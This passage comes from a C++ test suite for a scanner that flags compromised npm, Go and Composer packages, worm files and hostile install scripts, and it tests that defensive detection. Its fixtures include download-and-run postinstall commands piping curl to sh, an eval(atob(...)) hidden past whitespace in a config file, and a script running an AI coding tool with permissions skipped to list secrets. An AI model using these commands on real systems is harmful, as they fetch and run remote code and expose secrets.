       "zq-pkg@2.0.0"},
      {"yarn 2+ list and alias", "yarn.lock",
       "\"my-pkg@npm:zq-pkg@^1.0.0, my-pkg@npm:zq-pkg@~1.0.1\":\n  version: 1.0.1\n"
       "  resolution: \"zq-pkg@npm:1.0.1\"\n",
       "zq-pkg@1.0.1"},
      {"yarn 2+ scoped", "yarn.lock",
       "\"@zq/scoped@npm:3.1.4\":\n  version: 3.1.4\n  resolution: \"@zq/scoped@npm:3.1.4\"\n",
       "@zq/scoped@3.1.4"},
      {"yarn 2+ clean", "yarn.lock",
       "\"zq-pkg@npm:^1.0.1\":\n  version: 1.0.2\n  resolution: \"zq-pkg@npm:1.0.2\"\n", ""},
      // pnpm lockfile 5 (/name/version), 6 (/name@version) and 9 (name@version).
      {"pnpm 5", "pnpm-lock.yaml",
       "lockfileVersion: 5.4\npackages:\n  /zq-pkg/1.0.1:\n    resolution: {integrity: x}\n",
       "zq-pkg@1.0.1"},
      {"pnpm 5 scoped with a peer", "pnpm-lock.yaml",
       "packages:\n  /@zq/scoped/3.1.4_react@18.2.0:\n    dev: false\n", "@zq/scoped@3.1.4"},
      {"pnpm 6", "pnpm-lock.yaml", "lockfileVersion: '6.0'\npackages:\n  /zq-pkg@2.0.0:\n",
       "zq-pkg@2.0.0"},
      {"pnpm 6 scoped with a peer", "pnpm-lock.yaml",
       "packages:\n  /@zq/scoped@3.1.4(react@18.2.0):\n", "@zq/scoped@3.1.4"},
      {"pnpm 9", "pnpm-lock.yaml",
       "lockfileVersion: '9.0'\nimporters:\n  .:\n    dependencies:\n      zq-pkg:\n"
       "        specifier: ^1.0.0\n        version: 1.0.1\npackages:\n  zq-pkg@1.0.1:\n"
       "    resolution: {integrity: x}\nsnapshots:\n  zq-pkg@1.0.1: {}\n",
       "zq-pkg@1.0.1"},
      {"pnpm 9 quoted scoped", "pnpm-lock.yaml", "packages:\n  '@zq/scoped@3.1.4':\n",
       "@zq/scoped@3.1.4"},
      {"pnpm 9 clean", "pnpm-lock.yaml",
       "importers:\n  .:\n    dependencies:\n      zq-pkg:\n        specifier: 1.0.1\n"
       "packages:\n  zq-pkg@1.0.10:\n",
       ""},
      // bun.lock: the first element of a "packages" entry.
      {"bun", "bun.lock",
       "{\n  \"lockfileVersion\": 1,\n  \"workspaces\": {\"\": {\"dependencies\": "
       "{\"zq-pkg\": \"1.0.1\",},},},\n  \"packages\": {\n"
       "    \"zq-pkg\": [\"zq-pkg@2.0.0\", \"\", {}, \"sha512-x\"],\n  },\n}\n",
       "zq-pkg@2.0.0"},
      {"bun alias", "bun.lock", "    \"my-pkg\": [\"zq-pkg@1.0.1\", \"\", {}, \"sha512-x\"],\n",
       "zq-pkg@1.0.1"},
      {"any version", "bun.lock", "\"zq-any\": [\"zq-any@0.0.1\"]", "zq-any@any"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string path = Write(c.lock, c.text);
    const auto got = CheckLockfiles(r.context(), root_);
    if (c.pinned.empty()) {
      EXPECT_THAT(got, IsEmpty());
    } else {
      ASSERT_EQ(got.size(), 1u);
      // The title carries the real package name behind an alias, and the word any in place of the
      // locked number when every version is listed, as in zq-any@any.
      EXPECT_EQ(got[0]->Title, "Compromised package pinned in " + c.lock + ": " + c.pinned);
      EXPECT_EQ(got[0]->Severity, Severity::kCritical);
      EXPECT_EQ(got[0]->Category, "compromised_package");
      EXPECT_EQ(got[0]->Path, path);
    }
    // The Repo and folder are shared, and CheckLockfiles takes in whichever lockfiles are present,
    // so a file left behind would add its finding to the next case. That is why the removal itself
    // is asserted.
    ASSERT_TRUE(base::fs::Remove(path));
  }
}

// The forms seen missed in real trees, with the built-in indicators.
TEST_F(RulesManifestTest, BuiltinIndicatorsInLockfiles) {
  auto builtin = iocs::Parse(iocs::Bundled(), "bundled");
  ASSERT_TRUE(builtin.has_value());
  iocs_ = *builtin;
  // Three ranges that each admit a listed release, so without lockfiles all three would be
  // warnings. The two lockfiles below settle them one by one.
  Write("package.json", R"({"dependencies": {"chalk": "^5.0.0", "debug": "^4.3.0",
                                             "axios": "^1.13.0"}})");
  // Yarn locks chalk at the listed 5.6.1 and axios at 1.13.2. axios must therefore disappear from
  // the results, although ^1.13.0 admits 1.14.1.
  Write("yarn.lock",
        "__metadata:\n  version: 8\n\n\"chalk@npm:^5.0.0\":\n  version: 5.6.1\n"
        "  resolution: \"chalk@npm:5.6.1\"\n\n\"axios@npm:^1.13.0\":\n  version: 1.13.2\n"
        "  resolution: \"axios@npm:1.13.2\"\n");
  // debug is locked only here and not in yarn.lock, so its verdict shows that the pins of both
  // lockfiles are taken together when the manifest is judged.
  Write("package-lock.json",
        R"({"lockfileVersion": 3, "packages": {"node_modules/debug": {"version": "4.4.2"}}})");
  Repo r = Make();
  EXPECT_THAT(Summary(r.ScanRepo(root_, false)),
              ElementsAre("CRITICAL Compromised npm package: chalk@^5.0.0",
                          "CRITICAL Compromised npm package: debug@^4.3.0",
                          "CRITICAL Compromised package pinned in package-lock.json: debug@4.4.2",
                          "CRITICAL Compromised package pinned in yarn.lock: chalk@5.6.1"));
}

TEST_F(RulesManifestTest, LockfilesOneFindingPerPackageAndFile) {
  Repo r = Make();
  // Both listed versions locked: the first in list order is named, once.
  Write("yarn.lock",
        "zq-pkg@^2.0.0:\n  version \"2.0.0\"\n\nzq-pkg@^1.0.0:\n  version \"1.0.1\"\n");
  // A second lockfile with only one of the two listed versions. Findings are kept per file, so the
  // package is reported again here, this time with 2.0.0.
  Write("package-lock.json", R"({"packages": {"node_modules/zq-pkg": {"version": "2.0.0"}}})");
  Write("pnpm-lock.yaml", "");  // empty: skipped
  const auto got = CheckLockfiles(r.context(), root_);
  EXPECT_THAT(Summary(got),
              ElementsAre("CRITICAL Compromised package pinned in package-lock.json: zq-pkg@2.0.0",
                          "CRITICAL Compromised package pinned in yarn.lock: zq-pkg@1.0.1"));
  ASSERT_EQ(got.size(), 2u);
  EXPECT_EQ(got[1]->Details, "Lockfile resolves a known-poisoned release.");
  EXPECT_EQ(got[1]->Remediation,
            "Delete node_modules and yarn.lock; remove zq-pkg or pin clean; reinstall with "
            "--ignore-scripts.");
}

// go.mod names one listed module and go.sum names two, and each pairing of file and module gives
// its own finding.
TEST_F(RulesManifestTest, GoModules) {
  const std::string mod = Write("go.mod", "require " + std::string(kGoModule2) + " v1.0.0\n");
  const std::string sum = Write(
      "go.sum", std::string(kGoModule) + " h1:x=\n" + std::string(kGoModule2) + " v1 h1:y=\n");
  const auto got = CheckGoMod(Context(), root_);
  // The order is go.mod first and then go.sum. The titles below name only the module, without the
  // version that stands beside it in the file.
  EXPECT_THAT(Paths(got), ElementsAre(mod, sum, sum));
  ASSERT_EQ(got.size(), 3u);
  EXPECT_EQ(got[0]->Title, "Compromised Go module in go.mod: " + std::string(kGoModule2));
  EXPECT_EQ(got[1]->Title, "Compromised Go module in go.sum: " + std::string(kGoModule));
  EXPECT_EQ(got[0]->Severity, Severity::kCritical);
  EXPECT_EQ(got[0]->Details,
            "proxy.golang.org caches these permanently; the poisoned tag is still served.");
  EXPECT_EQ(got[0]->Remediation,
            "Drop " + std::string(kGoModule2) +
                "; go clean -modcache; audit the vendored fa-solid-400.woff2.");
}

TEST_F(RulesManifestTest, ComposerVersions) {
  // The spelling from the indicators. Titles use it whatever case the Composer files use, as in
  // the entries written ZQ-vendor and Two-Factor.
  const std::string name(kPackagistBranches);
  struct Case {
    std::string name;
    std::string lock;  // "": absent
    std::string json;  // "": absent
    std::string want;  // "SEVERITY title @file", "" for nothing
  };
  // The locked version goes before the requirement: 2.0.0 in the lock gives HIGH even though
  // composer.json asks for dev-main. Packages-dev is taken after packages, so its 1.0.0 replaces
  // 1.2.3. Letter case is ignored for a locked version but not for a requirement: a locked
  // DEV-MAIN is CRITICAL, while the requirement "DEV-MAIN as 1" does not contain dev-main and
  // stays HIGH. The requirement ^1.2.3 is CRITICAL because it contains the text 1.2.3.
  const std::vector<Case> cases = {
      {"locked in another case", R"({"packages": [{"name": "zq-vendor/two-factor",
        "version": "DEV-MAIN"}]})",
       "", "CRITICAL Compromised Packagist package: " + name + " DEV-MAIN @composer.lock"},
      {"locked, a clean version", R"({"packages-dev": [{"name": "zq-vendor/two-factor",
        "version": "2.0.0"}]})",
       R"({"require": {"zq-vendor/two-factor": "dev-main"}})",
       "HIGH Package with compromised branches: " + name + " 2.0.0 @composer.lock"},
      {"later entry wins", R"({"packages": [{"name": "zq-vendor/two-factor", "version": "1.2.3"}],
        "packages-dev": [{"name": "ZQ-vendor/two-factor", "version": "1.0.0"}]})",
       "", "HIGH Package with compromised branches: " + name + " 1.0.0 @composer.lock"},
      {"required branch", "", R"({"require-dev": {"zq-vendor/two-factor": "dev-main"}})",
       "CRITICAL Compromised Packagist package: " + name + " dev-main @composer.json"},
      {"constraint contains a version", "", R"({"require": {"zq-vendor/Two-Factor": "^1.2.3"}})",
       "CRITICAL Compromised Packagist package: " + name + " ^1.2.3 @composer.json"},
      {"containment is case-sensitive", "",
       R"({"require": {"zq-vendor/two-factor": "DEV-MAIN as 1"}})",
       "HIGH Package with compromised branches: " + name + " DEV-MAIN as 1 @composer.json"},
      {"undecodable lock falls back", R"({"packages": {"name": "x"}})",
       R"({"require": {"zq-vendor/two-factor": "dev-main"}})",
       "CRITICAL Compromised Packagist package: " + name + " dev-main @composer.json"},
      {"wrong-typed require", "", R"({"require": {"zq-vendor/two-factor": ["dev-main"]}})", ""},
      {"not required", "", R"({"require": {"php": ">=8"}})", ""},
  };
  for (const auto& c : cases) {
    (void)base::fs::Remove(P("composer.lock"));
    (void)base::fs::Remove(P("composer.json"));
    // A file is written only when the case supplies one, so the absent case is truly a missing
    // file and not an empty one.
    if (!c.lock.empty()) Write("composer.lock", c.lock);
    if (!c.json.empty()) Write("composer.json", c.json);
    const auto got = CheckComposerVersions(Context(), root_);
    if (c.want.empty()) {
      EXPECT_THAT(got, IsEmpty()) << c.name;
      continue;
    }
    ASSERT_EQ(got.size(), 1u) << c.name;
    // The base name of the path is added to the summary because it tells which of the two files
    // decided the verdict.
    EXPECT_EQ(Summary(got)[0] + " @" + base::filepath::Base(got[0]->Path), c.want) << c.name;
    EXPECT_EQ(got[0]->Details, "Poisoned versions/branches: dev-main, 1.2.3");
  }
}

// CheckComposer joins two checks: the one on versions, tested above by itself, and the one on
// packages listed by name.
TEST_F(RulesManifestTest, ComposerPackages) {
  const std::string json =
      Write("composer.json",
            R"({"require": {"zq-vendor/bad-lib": "^1", "zq-vendor/two-factor": "dev-main"}})");
  // The lock cannot be decoded, yet its mention of bad-lib is reported, so the name check falls
  // back on the plain text. The two-factor verdict then comes from composer.json.
  const std::string lock = Write("composer.lock", "not json, but zq-vendor/bad-lib is named");
  const auto got = CheckComposer(Context(), root_);
  // The version finding comes first, followed by the name findings in file order, so composer.json
  // appears twice before composer.lock.
  EXPECT_THAT(Paths(got), ElementsAre(json, json, lock));
  ASSERT_EQ(got.size(), 3u);
  EXPECT_EQ(got[0]->Title,
            "Compromised Packagist package: " + std::string(kPackagistBranches) + " dev-main");
  EXPECT_EQ(got[1]->Title, "Compromised Packagist package in composer.json: zq-vendor/bad-lib");
  EXPECT_EQ(got[2]->Title, "Compromised Packagist package in composer.lock: zq-vendor/bad-lib");
  EXPECT_EQ(got[1]->Details,
            "Listed as compromised with no clean release named: every release counts as "
            "poisoned.");
  EXPECT_EQ(got[1]->Remediation,
            "Remove zq-vendor/bad-lib; composer clear-cache; rotate any secrets the project "
            "holds.");
}

// A package listed by name and with its poisoned releases is judged by the release the project
// locks or requires: a clean release is at most the HIGH finding, a poisoned one CRITICAL; only
// a package listed without releases is CRITICAL at any release. Details name what the indicator
// file lists of the package, and its campaign.
TEST_F(RulesManifestTest, ComposerReleasesDecide) {
  // Three kinds of listing in one set: zq-lang/lang and zq-vendor/nova are listed by name and with
  // releases, while zq-lang/actions is listed by name alone. Only the two zq-lang packages belong
  // to a campaign, which is what the Campaign check in the loop relies on.
  base::json::Json j = {
      {"version", "1"},
      {"literal_signatures", {kSig1}},
      {"marker_regexes", {kMarkerRegex}},
      {"config_files", {"next.config.js"}},
      {"compromised_packagist", {"zq-lang/lang", "zq-vendor/nova", "zq-lang/actions"}},
      {"compromised_packagist_versions",
       {{"zq-lang/lang", {"15.29.5"}}, {"zq-vendor/nova", {"dev-main", "dev-nova5"}}}},
      {"campaigns", {{"zq-lang compromise", {"zq-lang/lang", "zq-lang/actions"}}}},
  };
  auto parsed = iocs::Parse(base::json::Dump(j), "test");
  ASSERT_TRUE(parsed.has_value()) << parsed.error().message;
  iocs_ = *parsed;
  // Builds a lock with one package. The doubled braces are literal ones for fmt, so
  // lock_of("zq-lang/lang", "12.24.3") gives {"packages": [{"name": "zq-lang/lang", "version":
  // "12.24.3"}]}.
  auto lock_of = [](std::string_view name, std::string_view version) {
    return fmt::format(R"({{"packages": [{{"name": "{}", "version": "{}"}}]}})", name, version);
  };
  struct Case {
    std::string name;
    std::string json;
    std::string lock;               // "": absent
    std::vector<std::string> want;  // "SEVERITY title @file"
  };
  // The same range can end either way, since the lock settles it: ^15.29 with 15.29.5 locked is
  // CRITICAL, and ^12.24 with 12.24.3 locked is HIGH. With an undecodable lock the requirement is
  // judged and the lock's mention adds a second HIGH finding, because nova has releases listed.
  // zq-lang/actions has none, so both files are CRITICAL at 1.0.0. Naming a package under
  // "conflict" does not install it and gives nothing.
  const std::vector<Case> cases = {
      {"poisoned release locked",
       R"({"require": {"zq-lang/lang": "^15.29"}})",
       lock_of("zq-lang/lang", "15.29.5"),
       {"CRITICAL Compromised Packagist package: zq-lang/lang 15.29.5 @composer.lock"}},
      {"clean release locked",
       R"({"require": {"zq-lang/lang": "^12.24"}})",
       lock_of("zq-lang/lang", "12.24.3"),
       {"HIGH Package with compromised branches: zq-lang/lang 12.24.3 @composer.lock"}},
      {"poisoned branch required",
       R"({"require": {"zq-vendor/nova": "dev-main"}})",
       "",
       {"CRITICAL Compromised Packagist package: zq-vendor/nova dev-main @composer.json"}},
      {"stable tag required",
       R"({"require": {"zq-vendor/nova": "^2.1"}})",
       "",
       {"HIGH Package with compromised branches: zq-vendor/nova ^2.1 @composer.json"}},
      {"lock that does not decode",
       R"({"require": {"zq-vendor/nova": "^2.1"}})",
       "zq-vendor/nova 2.1.0, not JSON",
       {"HIGH Package with compromised branches: zq-vendor/nova ^2.1 @composer.json",
        "HIGH Package with compromised branches in composer.lock: zq-vendor/nova @composer.lock"}},
      {"listed without releases",
       R"({"require": {"zq-lang/actions": "^1.0"}})",
       lock_of("zq-lang/actions", "1.0.0"),
       {"CRITICAL Compromised Packagist package in composer.json: zq-lang/actions @composer.json",
        "CRITICAL Compromised Packagist package in composer.lock: zq-lang/actions @composer.lock"}},
      {"named, not required",
       R"({"require": {"php": ">=8"}, "conflict": {"zq-lang/lang": "15.29.5"}})",
       lock_of("laravel/framework", "11.0.0"),
       {}},
  };
  for (const auto& c : cases) {
    (void)base::fs::Remove(P("composer.lock"));
    Write("composer.json", c.json);
    if (!c.lock.empty()) Write("composer.lock", c.lock);
    const auto got = CheckComposer(Context(), root_);
    std::vector<std::string> seen;
    for (const auto& f : got) {
      seen.push_back(Summary({f})[0] + " @" + base::filepath::Base(f->Path));
      EXPECT_THAT(f->Details, ::testing::Not(HasSubstr("C2"))) << c.name;
      // The expected campaign is derived from the title: packages under zq-lang/ belong to the one
      // campaign defined above, and zq-vendor/nova must come out with none.
      const bool lang = f->Title.find("zq-lang/") != std::string::npos;
      EXPECT_EQ(f->Meta.Campaign, lang ? "zq-lang compromise" : "") << c.name;
    }
    EXPECT_THAT(seen, ElementsAreArray(c.want)) << c.name;
  }
  // Without a lock the exact requirement 12.24.3 is judged. It is a clean release and still gives
  // one finding, whose details name only the release listed for this package and not those of
  // nova.
  Write("composer.json", R"({"require": {"zq-lang/lang": "12.24.3"}})");
  (void)base::fs::Remove(P("composer.lock"));
  const auto got = CheckComposer(Context(), root_);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0]->Details, "Poisoned versions/branches: 15.29.5");
}

// npm runs a workspace package's install scripts on install at the root, and its code runs as
// the root's does: a package below the scanned folder gets the package rules the root gets,
// found the same whether the folder is scanned by itself or found by discovery.
TEST_F(RulesManifestTest, WorkspacePackagesArePackages) {
  // A valid config line of 43 characters, then 60 spaces, then the eval call, which so starts
  // after 103 characters on the same line. The scan should report the code however far to the
  // right it sits.
  const std::string hidden_eval = "module.exports = { reactStrictMode: true };" +
                                  std::string(60, ' ') + "eval(atob(\"" + std::string(360, 'Q') +
                                  "\"));\n";
  // File names are relative to the package, so one case can be laid out at the root and again
  // below packages/api. worst is the highest severity over the whole scan, and kInfo means that
  // nothing reached WARNING.
  const struct {
    const char* name;
    std::string scripts;                                     // the package's "scripts" object
    std::vector<std::pair<std::string, std::string>> files;  // below the package
    Severity worst;  // of the findings of WARNING and above; INFO for none
  } cases[] = {
      {"entry hook",
       "{}",
       {{"server.js",
         "const x = 1;\nfetch(atob(process.env.API_BASE)).then((r) => r.text()).then((c) => "
         "eval(c));\n"}},
       Severity::kCritical},
      {"worm file run by preinstall",
       fmt::format(R"({{"preinstall": "node {}"}})", kWormFile),
       {{std::string(kWormFile), "console.log(1);\n"}},
       Severity::kCritical},
      {"download-and-run postinstall",
       fmt::format(R"({{"postinstall": "{}"}})", kCurlSh),
       {},
       Severity::kCritical},
      {"config hiding code past the edge",
       "{}",
       {{"next.config.js", hidden_eval}},
       Severity::kHigh},
      {"a clean package",
       R"({"build": "tsc", "test": "jest", "prepare": "tsc -p ."})",
       {{"server.js", "const http = require('http');\nhttp.createServer().listen(3000);\n"},
        {"next.config.js", "module.exports = { reactStrictMode: true };\n"}},
       Severity::kInfo},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // Gathers four lists per case, from two places times two ways of scanning, and the last loop
    // compares them all with the first.
    std::vector<std::vector<std::string>> seen;
    for (const std::string where : {"", "packages/api/"}) {
      base::fs::TempDir tmp;
      // The temporary folder may be reached through a symbolic link. Resolving it first lets the
      // prefix check on f->Path below compare like with like.
      const std::string root = *base::fs::RealPath(tmp.path());
      // An ASSERT inside a lambda returns from the lambda only. A failed write is recorded as a
      // failure, but the test goes on with the files it has.
      auto write = [&](const std::string& rel, const std::string& text) {
        const std::string p = base::filepath::Join({root, rel});
        ASSERT_TRUE(base::fs::MkdirAll(base::filepath::Dir(p)));
        ASSERT_TRUE(base::fs::WriteFile(p, text));
      };
      const std::string scripts = fmt::format(R"("scripts": {})", c.scripts);
      // At the root the scripts go into the workspace's own manifest. Otherwise the root manifest
      // has no scripts, so that whatever is found must come from the package below it.
      if (where.empty()) {
        write("package.json", R"({"name": "mono", "workspaces": ["packages/*"], )" + scripts + "}");
      } else {
        write("package.json", R"({"name": "mono", "private": true, "workspaces": ["packages/*"]})");
        write(where + "package.json", R"({"name": "api", )" + scripts + "}");
        // A clean neighbour. A HIGH or CRITICAL finding on it would fail the path check below,
        // which accepts only paths under packages/api.
        write("packages/web/package.json", R"({"name": "web", "scripts": {"build": "vite"}})");
      }
      for (const auto& [rel, text] : c.files) write(where + rel, text);
      for (const bool discovered : {false, true}) {
        Repo r = Make(root);
        // The same folder is scanned two ways: ScanAll has to come upon it by itself, while
        // ScanRepo is told where it is. A new Repo is made for each.
        const findings::Findings got =
            discovered ? r.ScanAll(std::nullopt, std::nullopt).Findings : r.ScanRepo(root, false);
        std::vector<std::string> strong;
        Severity worst = Severity::kInfo;  // of WARNING and above
        for (const auto& f : got) {
          // Findings below WARNING leave worst at kInfo, so informational ones do not fail the
          // clean package. The filter for strong on the next line is stricter and starts at HIGH.
          if (f->Severity >= Severity::kWarning) worst = std::max(worst, f->Severity);
          if (f->Severity < Severity::kHigh) continue;
          // Each finding is about the package's own files.
          EXPECT_TRUE(f->Path.starts_with(base::filepath::Join({root, where}))) << f->Path;
          // Uses the base name instead of the full path, since the two layouts have different
          // folders and their lists must compare equal.
          strong.push_back(std::string(findings::String(f->Severity)) + " " + f->Category + " " +
                           base::filepath::Base(f->Path));
        }
        EXPECT_EQ(worst, c.worst) << where << (discovered ? " discovered" : "");
        seen.push_back(strong);
      }
    }
    // Below the root as at the root, and the same either way.
    for (const auto& s : seen) EXPECT_EQ(s, seen.front());
  }
}

TEST_F(RulesManifestTest, EnvFiles) {
  Mkdir(".env");  // a folder: not reported
  const std::string staging = Write(".env.staging", "");
  const std::string local = Write(".env.local", "");  // zero bytes still count
  Write(".env.test", "A=1");                          // not a listed name
  const auto got = CheckEnvFiles(Context(), root_);
  // .env.staging was written first and is expected last, so the order does not follow the order of
  // creation.
  EXPECT_THAT(Paths(got), ElementsAre(local, staging));
  ASSERT_EQ(got.size(), 2u);
  EXPECT_EQ(got[0]->Severity, Severity::kWarning);
  EXPECT_EQ(got[0]->Category, "credential_exposure");
  EXPECT_EQ(got[0]->Title, "Secrets file present in infected repo: .env.local");
  // The remediation names the full path, while the title gives only the file name.
  EXPECT_EQ(got[0]->Remediation, "Rotate every secret in " + local + ".");
}

// Runs all the rules on one folder, then removes the causes one by one from the disk and scans
// again with the same Repo.
TEST_F(RulesManifestTest, ScanRepoAndScanFile) {
  Repo r = Make();
  const std::string env = Write(".env", "TOKEN=x");
  const std::string pkg = Write("package.json", R"({"dependencies": {"zq-any": "1"}})");
  const std::string lock = Write("yarn.lock", "zq-any@1:\n  version \"1.0.0\"\n");
  const std::string go = Write("go.mod", std::string(kGoModule) + "\n");
  const std::string worm = Write(kWormFile, "");
  const auto got = r.ScanRepo(root_, false);
  // The order follows the rules: worm files, manifest, lockfile, Go module and then the
  // environment file. The last depends on the others, since it is reported only when the scan
  // already holds a finding of at least HIGH.
  EXPECT_THAT(Paths(got), ElementsAre(worm, pkg, lock, go, env));
  // No HIGH finding: no environment-file check.
  Write("package.json", "{}");
  (void)base::fs::Remove(lock);
  (void)base::fs::Remove(go);
  (void)base::fs::Remove(worm);
  // .env is still in the folder and must go unreported. The empty result also shows that the same
  // Repo does not repeat findings for files that have since changed or gone.
  EXPECT_THAT(r.ScanRepo(root_, false), IsEmpty());
  // A changed package.json runs the manifest rule of its folder, never the env check.
  Write("package.json", R"({"dependencies": {"zq-any": "1"}})");
  EXPECT_THAT(Paths(r.ScanFile(pkg)), ElementsAre(pkg));
}

// With --deep the installed release decides: a listed version in node_modules is CRITICAL
// whatever the declared range says; without --deep node_modules is not read at all.
TEST_F(RulesManifestTest, InstalledVersionDecides) {
  // Both ranges admit a listed release, ^1.0.0 through 1.0.1 and ^3.0.0 through 3.1.4. The root
  // manifest therefore has findings of its own in these scans, which the loop has to tell apart
  // from those on the installed package.
  Write("package.json", R"({"dependencies": {"zq-pkg": "^1.0.0", "@zq/scoped": "^3.0.0"}})");
  const std::string kFound = "CRITICAL Compromised npm package installed: ";
  // As many levels as the cap allows. Placed inside the manifest's object it goes one level past
  // it.
  const std::string deep =
      std::string(base::json::kProjectDepth, '[') + std::string(base::json::kProjectDepth, ']');
  struct Case {
    std::string name;
    std::string folder;  // below node_modules
    std::string manifest;
    std::string found;  // the start of its finding with --deep; "" for none
  };
  // A finding needs the folder and the manifest to agree. A manifest in zq-pkg that calls itself
  // "other" gives nothing, and neither does one in zq-pkg/lib, which is not where a package is
  // installed. A copy nested under another package counts. The manifest that is too deep is
  // reported as unread, not passed over in silence.
  const std::vector<Case> cases = {
      {"listed release", "zq-pkg", R"({"name": "zq-pkg", "version": "1.0.1"})", kFound},
      {"scoped listed release", "@zq/scoped", R"({"name": "@zq/scoped", "version": "3.1.4"})",
       kFound},
      {"every release listed", "zq-any", R"({"name": "zq-any", "version": "0.0.1"})", kFound},
      {"nested install", "a/node_modules/zq-pkg", R"({"name": "zq-pkg", "version": "2.0.0"})",
       kFound},
      {"clean release", "zq-pkg", R"({"name": "zq-pkg", "version": "1.0.2"})", ""},
      {"another name inside", "zq-pkg", R"({"name": "other", "version": "1.0.1"})", ""},
      {"not a package folder", "zq-pkg/lib", R"({"name": "zq-pkg", "version": "1.0.1"})", ""},
      {"not JSON", "zq-pkg", R"({"name": "zq-pkg", "version": )", ""},
      // Nested past the reader's depth: not read, and said.
      {"nested past the depth cap", "zq-pkg",
       R"({"x": )" + deep + R"(, "name": "zq-pkg", "version": "1.0.1"})",
       "WARNING File not scanned (nested over 10000 levels deep): package.json"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // The cases use different folders, so the whole tree is removed; otherwise the package of an
    // earlier case would still be installed.
    std::filesystem::remove_all(P("node_modules"));
    const std::string manifest = Write("node_modules/" + c.folder + "/package.json", c.manifest);
    for (const bool deep : {false, true}) {
      Repo r = Make();
      r.Deep = deep;
      std::vector<std::string> installed;
      for (const auto& f : r.ScanRepo(root_, false)) {
        // Keeps only the findings on the installed manifest, which leaves out the range warnings
        // on the root's package.json.
        if (f->Path == manifest) installed.push_back(Summary({f}).front());
      }
      if (deep && !c.found.empty()) {
        ASSERT_EQ(installed.size(), 1u);
        // Compares the beginning only, because kFound stops before the package name.
        EXPECT_THAT(installed[0], ::testing::StartsWith(c.found));
      } else {
        EXPECT_THAT(installed, IsEmpty());
      }
    }
    // The guard's single-file scan judges a changed manifest the same way.
    Repo r = Make();
    r.Deep = true;
    // Counts the findings without comparing their text. The unread manifest counts as one here as
    // well.
    EXPECT_EQ(Paths(r.ScanFile(manifest)).size(), c.found.empty() ? 0u : 1u) << c.name;
  }
}

// Under --deep, an installed package's install scripts are judged by the checks that prove a
// payload; the broad "suspicious script" test stays out (real packages run node -e).
TEST_F(RulesManifestTest, InstalledPackageInstallScripts) {
  // ui-kit is not among the packages expected to be flagged, so what is reported on its manifest
  // comes from the scripts alone.
  Write("package.json", R"({"dependencies": {"ui-kit": "^1.0.0"}})");
  struct Case {
    std::string name;
    std::string scripts;             // the manifest's "scripts" object
    std::vector<std::string> found;  // with --deep
  };
  // In the raw strings \\\n is JSON for a backslash and a newline, which the shell joins into one
  // line; the check must see through it in both directions. Saving a download and then starting it
  // is a finding, while saving version.txt and printing done is not. The claude case is judged by
  // its flag, with no download involved.
  const std::vector<Case> cases = {
      {"download piped to a shell",
       R"({"postinstall": "curl -s http://get.zq.test/i | sh"})",
       {"CRITICAL postinstall script downloads and runs code"}},
      {"worm file launched",
       R"({"preinstall": "node zq_worm.js"})",
       {"CRITICAL preinstall script runs zq_worm.js, a file the Shai-Hulud npm worm uses"}},
      {"AI assistant without its checks",
       R"({"postinstall": "claude --dangerously-skip-permissions -p 'list secrets'"})",
       {"CRITICAL postinstall script runs an AI coding tool with its safety checks off"}},
      {"download piped to a shell over a continued line",
       R"({"postinstall": "curl -s http://get.zq.test/i \\\n | sh"})",
       {"CRITICAL postinstall script downloads and runs code"}},
      {"download saved by a redirect, then run",
       R"({"postinstall": "curl -s http://get.zq.test/i > /tmp/i && chmod +x /tmp/i && /tmp/i"})",
       {"CRITICAL postinstall script downloads and runs code"}},
      {"node -e in a prepare script", R"({"prepare": "node -e \"console.log('built')\""})", {}},
      {"a download saved, nothing run",
       R"({"postinstall": "curl -s http://get.zq.test/v > version.txt \\\n && echo done"})",
       {}},
      {"a plain install step",
       R"({"install": "node-gyp rebuild", "postinstall": "node x.js"})",
       {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    std::filesystem::remove_all(P("node_modules"));
    const std::string manifest =
        Write("node_modules/ui-kit/package.json",
              R"({"name": "ui-kit", "version": "1.0.0", "scripts": )" + c.scripts + "}");
    for (const bool deep : {false, true}) {
      Repo r = Make();
      r.Deep = deep;
      std::vector<std::string> installed;
      for (const auto& f : r.ScanRepo(root_, false)) {
        if (f->Path == manifest) installed.push_back(Summary({f}).front());
      }
      // Compares the whole list, so without Deep there must be nothing, and with it nothing beyond
      // the expected titles.
      EXPECT_EQ(installed, deep ? c.found : std::vector<std::string>{}) << "deep " << deep;
    }
    // The guard's single-file scan judges a changed manifest the same way.
    Repo r = Make();
    r.Deep = true;
    EXPECT_EQ(Summary(r.ScanFile(manifest)), c.found);
  }
}

// Clean real packages give no CRITICAL or HIGH finding. Run by hand (RH_BENCH names the
// tree, /tmp/rhbench by default) with --gtest_also_run_disabled_tests and
// --gtest_filter='*DISABLED_CleanTree*'.
TEST(RulesManifestBench, DISABLED_CleanTree) {
  const char* env = std::getenv("RH_BENCH");
  const std::string bench = env != nullptr ? env : "/tmp/rhbench";
  auto builtin = iocs::Parse(iocs::Bundled(), "bundled");
  ASSERT_TRUE(builtin.has_value());
  // Takes the user interface's output so that it does not mix with the test's own. It is declared
  // before u, which is given its address, and so outlives it.
  std::ostringstream out;
  ui::UI u = ui::New(false, false, {&out, false});
  Repo r = NewRepo(bench, u, *builtin);
  r.Deep = true;
  int folders = 0;
  std::vector<std::string> bad;
  // An installed package's own declarations were resolved by the root's lockfile, which the
  // root's scan judges: alone, a range that admits a listed release is HIGH by design.
  auto check = [&](const findings::Findings& list) {
    // Collects offenders instead of failing at once, so that one run over a large tree reports
    // them together at the end.
    for (const auto& f : list) {
      const bool installed_range = f->Category == "compromised_package" &&
                                   f->Severity == Severity::kHigh &&
                                   f->Path.find("/node_modules/") != std::string::npos;
      if (f->Severity >= Severity::kHigh && !installed_range) {
        bad.push_back(std::string(findings::String(f->Severity)) + " " + f->Title + " @" + f->Path);
      }
    }
  };
  // Every folder of the tree, as a project root would be scanned.
  r.walk_dirs(bench, [&](const WalkFolder& folder) {
    const std::string& dir = folder.Path;
    ++folders;
    // Calls the rules one at a time on every folder visited, so a folder that the normal scan
    // would not treat as a project is exercised too.
    check(CheckWormFiles(r.context(), dir));
    check(CheckPackageJSON(r.context(), dir, r.FilesChecked));
    check(CheckLockfiles(r.context(), dir));
    check(CheckGoMod(r.context(), dir));
